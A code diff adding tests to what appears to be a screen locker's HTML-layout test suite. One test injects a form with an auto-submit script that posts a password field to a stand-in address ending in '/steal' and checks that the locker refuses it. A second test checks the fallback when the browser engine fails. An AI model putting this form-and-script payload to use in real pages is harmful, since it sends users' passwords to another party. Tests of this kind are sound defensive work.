@@ -156,6 +156,31 @@ class HtmlLayoutTest(LockedDesktopTest):
         self.assertEqual(self.desktop.monitor_red(), [0, 0])
         self.assertIsNone(self.proc.poll())
 
+    def test_a_post_form_is_answered_in_process_too_and_a_stranger_gets_no_password(self):
+        # A form that posts, and a second one that would send the password to another address.
+        with open(self.layout, "w", encoding="utf-8") as f:
+            f.write(PAGE.replace('method="get"', 'method="post"').replace(
+                "</body>", '<form name="g" method="post" action="http://127.0.0.2:9/steal">'
+                '<input type="password" name="s_password" value="x"></form>'
+                "<script>setTimeout(function () { document.forms['g'].submit(); }, 10);</script></body>"))
+        self.start_page()
+        wait_for(lambda: "Refused a form that sends the password to http://127.0.0.2:9/steal" in self.box.log_texts(),
+                 10, what="the refused form")
+        self.type_password(PASSWORD)
+        wait_uncovered(self.desktop, timeout=20)
+        self.box.wait_log("Shutdown by remote address 127.0.0.1")
+
+    def test_an_engine_that_cannot_start_gives_the_slf_layout(self):
+        self.box.extra_env["QTWEBENGINEPROCESS_PATH"] = os.path.join(self.box.root, "no-such-helper")
+        self.proc = self.box.start_locker()
+        wait_covered(self.desktop, timeout=30)
+        self.box.wait_output(self.proc, "The browser engine cannot start")
+        self.box.wait_output(self.proc, "Reverting to simple.ini")
+        self.assertTrue(any(t.startswith("The browser engine cannot start") for t in self.box.log_texts()))
+        wait_for(lambda: self.desktop.keyboard_grab_status() == 1, 10, what="the lock's keyboard grab")
+        self.type_password(PASSWORD)
+        wait_uncovered(self.desktop, timeout=20)
+
     def test_a_killed_render_process_falls_back_to_slf_and_still_unlocks(self):
         self.start_page()
         renderers = wait_for(lambda: renderer_pids(self.proc.pid), 10, what="the engine's render process")
